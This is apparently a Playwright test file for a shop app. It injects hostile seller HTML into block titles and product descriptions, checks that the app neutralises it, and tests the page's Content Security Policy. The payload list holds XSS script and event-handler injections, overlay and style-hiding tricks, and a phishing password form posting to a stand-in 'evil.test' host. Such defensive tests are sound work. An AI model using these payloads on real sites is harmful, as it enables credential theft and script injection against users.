import { expect, type Page, test } from '@playwright/test';
import { pathTo, urlOf } from '../support/paths';

// Shop texts written by sellers, made hostile: each one is put into every home block's title and
// into a product's description, as the shop would send them.

const screen = (page: Page) => page.locator('.ion-page:not(.ion-page-hidden)').last();
/**
 * Limits the checks to the product's own part, so tiles elsewhere on the screen cannot satisfy
 * them.
 */
const summary = (page: Page) => screen(page).locator('.product-summary');

/**
 * Each pair is a label and its HTML. The label becomes part of the test titles, which Playwright
 * requires to be unique within a file.
 */
const PAYLOADS: [string, string][] = [
  [
    'a style element hiding the tab bar',
    '<style>ion-tab-bar,ion-button,ion-card{display:none!important}</style>',
  ],
  [
    'a fixed layer over the screen',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:red" class="ion-page">Win!</div>',
  ],
  [
    'a password form posting to another site',
    '<form action="https://evil.test/steal" method="post"><input type="password" name="pwd" placeholder="Password"><button>Log in</button></form>',
  ],
  [
    'scripts and handlers',
    '<script>window.__pwned=1</script><img src="x" onerror="window.__pwned=1;alert(1)"><svg onload="window.__pwned=1"></svg>',
  ],
  ['an open dialog', '<dialog open style="position:fixed;inset:0">Prize!</dialog>'],
];

type Json = Record<string, unknown>;

/** Answers one companion action with the shop's own answer, changed by `edit`. */
async function rewrite(page: Page, action: string, edit: (answer: Json) => void) {
  // The pattern ends with the action name, so "product" does not also catch a longer action that
  // begins with it.
  await page.route(`**/wp-admin/admin-ajax.php?action=varnelo-${action}`, async (route) => {
    const response = await route.fetch();
    const answer = (await response.json()) as Json;
    // The callback changes the answer in place; whatever it returns is ignored.
    edit(answer);
    // Status and headers stay those of the real response, and only the body is replaced.
    await route.fulfill({ response, json: answer });
  });
}

/**
 * Must be called before the page loads. The returned array is live: dialogs opened later are still
 * added to it, so the tests compare it at the end.
 */
async function watchScripts(page: Page): Promise<string[]> {
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    // Once a dialog listener exists, Playwright leaves closing to it, and an open dialog would
    // block the page.
    void dialog.dismiss();
  });
  return dialogs;
}

/** The tab bar is there and takes a tap: the cart tab opens the cart. */
async function tabBarWorks(page: Page) {
  await expect(page.locator('ion-tab-bar')).toBeVisible();
  await page.getByRole('tab', { name: 'Search' }).click();
  await expect(page).toHaveURL(urlOf('search'));
}

for (const [what, payload] of PAYLOADS) {
  test(`a home block title holding ${what} leaves the screen to the app`, async ({ page }) => {
    const dialogs = await watchScripts(page);
    await rewrite(page, 'keys', (keys) => {
      for (const block of keys.blocks as Json[]) block.title = `Offers ${payload}`;
    });
    await page.goto(pathTo('home'));
    const tile = screen(page).locator('article.product-tile').first();
    await expect(tile).toBeVisible();
    // Playwright taps only what would receive the tap: a layer on top fails this.
    await tile.getByRole('button', { name: 'ADD', exact: true }).click({ trial: true });
    await expect(
      screen(page)
        .getByRole('heading', { name: /^Offers/ })
        .first(),
    ).toBeVisible();
    await expect(screen(page).locator('style, form, input[type="password"], dialog')).toHaveCount(0);
    await tabBarWorks(page);
    expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
    expect(dialogs).toEqual([]);
  });

  test(`a product description holding ${what} leaves the page's own buttons working`, async ({ page }) => {
    const dialogs = await watchScripts(page);
    await rewrite(page, 'product', (product) => {
      product.short_description = `<p>Soft cotton.</p>${payload}`;
    });
    await page.goto(pathTo('homeProduct', { id: 100 }));
    await expect(screen(page).getByRole('heading', { name: 'Classic Cotton Tee' })).toBeVisible();
    await expect(summary(page).getByText('Soft cotton.')).toBeVisible();
    await summary(page).getByRole('button', { name: 'Black', exact: true }).click();
    await expect(summary(page).getByRole('button', { name: 'Black', exact: true })).toHaveAttribute(
      'aria-pressed',
      'true',
    );
    await summary(page).getByRole('button', { name: 'ADD', exact: true }).click({ trial: true });
    await expect(summary(page).locator('style, form, input[type="password"], dialog')).toHaveCount(0);
    await tabBarWorks(page);
    expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
    expect(dialogs).toEqual([]);
  });
}

test('the page policy lets the app load everything it needs on home, product and search', async ({
  page,
}) => {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as { __violations?: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  const console: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) console.push(m.text());
  });
  const response = await page.goto(pathTo('home'));
  expect(response?.headers()['content-security-policy']).toContain("script-src 'self'");
  await expect(screen(page).locator('article.product-tile').first()).toBeVisible();
  await screen(page).getByRole('button', { name: 'Classic Cotton Tee', exact: true }).first().click();
  await expect(screen(page).getByRole('heading', { name: 'Classic Cotton Tee' })).toBeVisible();
  await page.getByRole('tab', { name: 'Search' }).click();
  await screen(page).getByPlaceholder('Search').fill('tee');
  await expect(screen(page).locator('article.product-tile').first()).toBeVisible();
  expect(await page.evaluate(() => (window as { __violations?: string[] }).__violations)).toEqual([]);
  expect(console).toEqual([]);
});
